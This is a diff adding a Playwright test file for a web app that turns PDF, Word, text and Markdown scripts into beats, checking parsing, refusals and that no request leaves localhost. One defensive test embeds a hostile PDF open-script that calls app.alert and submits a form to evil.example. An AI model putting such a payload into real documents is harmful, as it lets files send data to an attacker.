@@ -1,0 +1,90 @@
+// Script files into beats: generated PDF, Word, text and Markdown files through the page's
+// script input, their text and beats; a file with too little text; a hostile PDF; and no
+// request leaves the machine (the readers and the PDF worker come from the app itself).
+import { expect, test, type Page } from '@playwright/test';
+import { openLocal, toasts } from './import-support';
+import { makeDocx, makePdf } from '../support/script-docs';
+
+test.use({ viewport: { width: 1440, height: 900 } });
+
+const LINES = ['SCENE 1', 'Welcome to the harbour at dawn.', 'Visual: boats leave the quay', 'SCENE 2', '0:04-0:09', 'The market opens its doors.', 'SCENE 3', 'Night falls over the city.'];
+const TITLES = ['SCENE 1', 'SCENE 2', 'SCENE 3'];
+
+/** Every request the page makes, so a test can show none leaves 127.0.0.1. */
+function requestLog(page: Page): string[] {
+  const urls: string[] = [];
+  page.on('request', (r) => urls.push(r.url()));
+  return urls;
+}
+
+async function chooseScript(page: Page, name: string, mimeType: string, buffer: Buffer): Promise<void> {
+  await page.setInputFiles('#scriptIn', { name, mimeType, buffer });
+}
+
+async function textOf(page: Page, name: string, bytes: Buffer): Promise<string> {
+  return page.evaluate(async ([n, b64]) => fileToText(new File([Uint8Array.from(atob(b64), (c) => c.charCodeAt(0))], n)), [name, bytes.toString('base64')] as const);
+}
+
+const FILES = [
+  { name: 'Harbour film.pdf', type: 'application/pdf', bytes: () => makePdf([LINES.slice(0, 3), LINES.slice(3)]) },
+  { name: 'Harbour film.docx', type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', bytes: () => makeDocx(LINES) },
+  { name: 'Harbour film.txt', type: 'text/plain', bytes: () => Buffer.from(LINES.join('\r\n')) },
+  { name: 'Harbour film.md', type: 'text/markdown', bytes: () => Buffer.from(LINES.join('\n')) },
+];
+
+for (const f of FILES) {
+  test(`${f.name.split('.').pop()} script: its text, three beats and the Script tab`, async ({ page }) => {
+    const urls = requestLog(page);
+    await openLocal(page);
+    const bytes = f.bytes();
+    const text = await textOf(page, f.name, bytes);
+    for (const line of LINES) expect(text).toContain(line);
+    await chooseScript(page, f.name, f.type, bytes);
+    await expect(page.locator('#lbody .bcard')).toHaveCount(3);
+    const script = await page.evaluate(() => ({ title: P.script!.title, file: P.script!.file, beats: P.script!.beats.map((b) => [b.title, b.vo, b.visual, b.start, b.end]) }));
+    expect(script).toEqual({
+      title: 'Harbour film',
+      file: { name: f.name },
+      beats: [
+        [TITLES[0], 'Welcome to the harbour at dawn.', 'boats leave the quay', null, null],
+        [TITLES[1], '0:04-0:09 The market opens its doors.', '', 4, 9],
+        [TITLES[2], 'Night falls over the city.', '', null, null],
+      ],
+    });
+    expect(await toasts(page)).toEqual(expect.arrayContaining(['Reading ' + f.name + '…', '3 beats ready – drop media into each one']));
+    expect(await toasts(page)).not.toContain('Claude is splitting the script into beats…');
+    await expect(page.locator('#lbody .sc-count')).toHaveText('3 beats · 0 with media');
+    expect(urls.filter((u) => !u.startsWith('http://127.0.0.1:') && !u.startsWith('blob:') && !u.startsWith('data:'))).toEqual([]);
+  });
+}
+
+test('a file with under 20 characters of text is refused and the script stays', async ({ page }) => {
+  await openLocal(page);
+  await page.evaluate(() => { P.script = { title: 'Kept', file: null, text: '', updated: 0, beats: [{ id: 'b1', title: 'Old', vo: 'v', visual: '', supers: '', start: null, end: null, media: [], status: 'open' }] }; });
+  await chooseScript(page, 'tiny.txt', 'text/plain', Buffer.from('  short text here  \n'));
+  await expect.poll(() => toasts(page)).toContain('No text found in that file');
+  await chooseScript(page, 'empty.pdf', 'application/pdf', makePdf([[]]));
+  await expect.poll(async () => (await toasts(page)).filter((t) => t === 'No text found in that file').length).toBe(2);
+  await chooseScript(page, 'broken.docx', 'application/octet-stream', Buffer.from('not a zip at all, certainly not Word'));
+  await expect.poll(async () => (await toasts(page)).some((t) => t.startsWith('Couldn’t read the file: '))).toBe(true);
+  expect(await page.evaluate(() => P.script!.beats.map((b) => b.title))).toEqual(['Old']);
+});
+
+test('a PDF with an opening script is read as text only: nothing runs and nothing is evaluated', async ({ page }) => {
+  const urls = requestLog(page);
+  const dialogs: string[] = [];
+  page.on('dialog', (d) => { dialogs.push(d.message()); void d.dismiss(); });
+  await openLocal(page);
+  await page.evaluate(() => {
+    (window as unknown as { __violations: string[] }).__violations = [];
+    document.addEventListener('securitypolicyviolation', (e) => (window as unknown as { __violations: string[] }).__violations.push(e.violatedDirective));
+  });
+  const pdf = makePdf([['Scene 1', 'A voice-over line that is long enough.']], { openScript: 'app.alert("pwned"); this.submitForm("http://evil.example/")' });
+  await chooseScript(page, 'hostile.pdf', 'application/pdf', pdf);
+  await expect(page.locator('#lbody .bcard')).toHaveCount(1);
+  expect(dialogs).toEqual([]);
+  expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([]);
+  const worker = urls.filter((u) => u.includes('pdf.worker'));
+  expect(worker.length).toBeGreaterThan(0);
+  expect(urls.filter((u) => !u.startsWith('http://127.0.0.1:') && !u.startsWith('blob:') && !u.startsWith('data:'))).toEqual([]);
+});
